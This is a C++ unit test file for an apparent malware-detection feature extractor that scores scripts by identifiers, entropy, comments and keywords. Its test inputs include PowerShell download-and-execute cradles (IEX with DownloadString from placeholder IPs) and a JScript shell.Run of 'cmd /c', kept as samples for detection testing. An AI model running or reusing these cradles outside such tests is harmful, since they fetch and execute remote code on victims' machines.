#include "internal/engine/mlscript.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <cmath>
#include <thread>

#include "internal/base/json.h"
#include "internal/base/testing/temp_dir.h"
#include "internal/base/testing/tools.h"
#include "internal/engine/ml_testing.h"

namespace engine {
namespace {

using testing::factsOf;
using testing::valueOf;

Fact language(std::string_view word) { return factsOf(R"({"script":{"language":")" + std::string(word) + "\"}}"); }

mlVector shape(std::string_view text, std::string_view lang = "") { return mlScriptFeatures(language(lang), text); }

TEST(MLScript, NoBytesGivesNamesAndZeros) {
  mlVector v = mlScriptFeatures(Fact::object(), "");
  EXPECT_EQ(v.names.size(), 43u);
  EXPECT_EQ(v.names, mlScriptFeatureNames());
  EXPECT_THAT(v.values, ::testing::Each(0.0));
}

TEST(MLScript, LanguageFlags) {
  EXPECT_EQ(valueOf(shape("x", "powershell"), "lang_powershell"), 1);
  EXPECT_EQ(valueOf(shape("x", "hta"), "lang_hta"), 1);
  mlVector perl = shape("x", "perl");
  for (size_t i = 0; i < 7; ++i) EXPECT_EQ(perl.values[i], 0);
  EXPECT_EQ(valueOf(mlScriptFeatures(factsOf(R"({"script":{"language":5}})"), "x"), "lang_javascript"), 0);
}

TEST(MLScript, KilobytesAndLines) {
  mlVector v = shape(std::string(2048, 'a'));
  EXPECT_DOUBLE_EQ(valueOf(v, "ids_per_kb"), 0.5);  // one identifier in 2 KB
  EXPECT_DOUBLE_EQ(valueOf(shape(std::string(100, 'a')), "ids_per_kb"), 1);

  v = shape("x = 1\nx = 22\r\n\n   # note\nREM old\nremark = 3\n");
  EXPECT_DOUBLE_EQ(valueOf(v, "lines_log"), std::log2(6));
  EXPECT_DOUBLE_EQ(valueOf(v, "comment_ratio"), 2.0 / 5);
  EXPECT_DOUBLE_EQ(valueOf(v, "repeated_line_ratio"), 2.0 / 5);
  EXPECT_DOUBLE_EQ(valueOf(v, "unique_line_ratio"), 4.0 / 5);
  EXPECT_TRUE(mlComment(":: batch"));
  EXPECT_TRUE(mlComment("Rem x"));
  EXPECT_FALSE(mlComment("remark"));
  EXPECT_TRUE(mlComment("'vb"));
}

TEST(MLScript, Identifiers) {
  mlVector v = shape(std::string(15, 'a') + " " + std::string(30, 'b'));
  EXPECT_DOUBLE_EQ(valueOf(v, "id_long_ratio"), 1);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_very_long_ratio"), 0.5);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_mean_entropy"), 0);
  v = shape("ab ab cd");
  EXPECT_DOUBLE_EQ(valueOf(v, "id_unique_ratio"), 2.0 / 3);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_once_ratio"), 0.5);
  EXPECT_DOUBLE_EQ(valueOf(v, "id_vowel_ratio"), 2.0 / 6);  // a, a
}

TEST(MLScript, InvalidUTF8IsOneReplacementEach) {
  mlVector v = shape("a\xff" "b\xe2\x82");
  EXPECT_DOUBLE_EQ(valueOf(v, "symbol_ratio"), 2.0 / 4);
  EXPECT_DOUBLE_EQ(valueOf(v, "non_ascii_ratio"), 2.0 / 4);
  EXPECT_DOUBLE_EQ(valueOf(v, "bytes_log"), std::log2(8 + 1));
}

TEST(MLScript, EntropyInCodePoints) {
  EXPECT_EQ(runeEntropy(""), 0);
  EXPECT_DOUBLE_EQ(runeEntropy("ab"), 1);
  EXPECT_DOUBLE_EQ(runeEntropy("éé€€"), 1);
}

TEST(MLScript, KeywordCountsIgnoreThePrefilterOnNonASCII) {
  const std::string ascii = "IEX (New-Object Net.WebClient).DownloadString('http://192.0.2.1/a'); eval(x); Start-Sleep 1";
  const auto plain = mlCountWords(ascii);
  EXPECT_THAT(plain, ::testing::ElementsAre(2, 1, 0, 0, 0, 1, 0, 1));
  EXPECT_EQ(mlCountWords(ascii + " é"), plain);
  // The prefilter reads keywords in any case, as the patterns do.
  EXPECT_THAT(mlCountWords("ExEcUtEgLoBaL x; WSCRIPT.SLEEP 5"), ::testing::ElementsAre(1, 0, 0, 0, 0, 0, 0, 1));
}

TEST(MLScript, ManyThreadsCountAlike) {
  std::string text;
  for (int i = 0; i < 200; ++i) text += "var s = String.fromCharCode(72) + 'x'; WScript.Sleep(10); eval(s);\n";
  const mlVector want = shape(text, "javascript");
  std::vector<std::jthread> threads;
  std::vector<mlVector> got(8);
  for (size_t i = 0; i < got.size(); ++i) threads.emplace_back([&, i] { got[i] = shape(text, "javascript"); });
  threads.clear();
  for (const mlVector& v : got) EXPECT_EQ(v.values, want.values);
}

struct oracleCase {
  std::string name;
  std::string bytes;
  std::string language;
};

TEST(MLScript, EqualsAnIndependentReading) {
  VANTOR_REQUIRE_TOOL("/usr/bin/python3");
  std::string utf16 = "\xff\xfe";
  for (char c : std::string("$a = \"x\" + 'y'\r\nInvoke-Expression $a # run\r\n")) utf16 += std::string{c, '\0'};
  const std::vector<oracleCase> cases = {
      {"powershell", "$c = New-Object Net.WebClient\n$c.DownloadString(\"http://198.51.100.7/p\") | IEX\n"
                     "Start-Sleep -Seconds 5\n# comment 1\n# comment 22\n[char]65 + [char]66\n", "powershell"},
      {"javascript", "var shell = new ActiveXObject('WScript.Shell');\nshell.Run(\"cmd /c \" + cmd, 0);\n"
                     "var s = String.fromCharCode(104, 105).split('').reverse().join('');\nsetTimeout(f, 10);\n",
       "javascript"},
      {"vbscript", "Set fso = CreateObject(\"Scripting.FileSystemObject\")\nRem note\n"
                   "x = Mid(s, 1, 2) & Chr(65) & \"tail\"\nWScript.Sleep 100\n", "vbscript"},
      {"utf16", utf16, "powershell"},
      {"invalid utf-8", "echo \xff\xfe\xfd caf\xc3\xa9 \xe2\x82 na\xc3\xafve eval(x)\n\xc0\xaf end", "shell"},
      {"non-ascii", "función = 'año' + \"niño\"; Ärger_ÿ = ÆØÅ(1);\n  \u00a0\u2003 línea\n", "python"},
  };
  base::testing::TempDir dir;
  for (const oracleCase& c : cases) {
    const std::string path = dir.Write(c.name, c.bytes);
    base::RunOutput run = base::testing::RunTool(
        {"/usr/bin/python3", std::string(TESTDATA_DIR) + "/ml/script_oracle.py", path, c.language});
    ASSERT_TRUE(run.status) << run.err;
    std::vector<double> want;
    ASSERT_TRUE(base::json::Unmarshal(run.out, want)) << run.out;
    const mlVector got = mlScriptFeatures(language(c.language), c.bytes);
    ASSERT_EQ(want.size(), got.values.size());
    for (size_t i = 0; i < want.size(); ++i)
      EXPECT_NEAR(got.values[i], want[i], 1e-12 * std::max(1.0, std::fabs(want[i])))
          << c.name << ": " << got.names[i];
  }
}

}  // namespace
}  // namespace engine
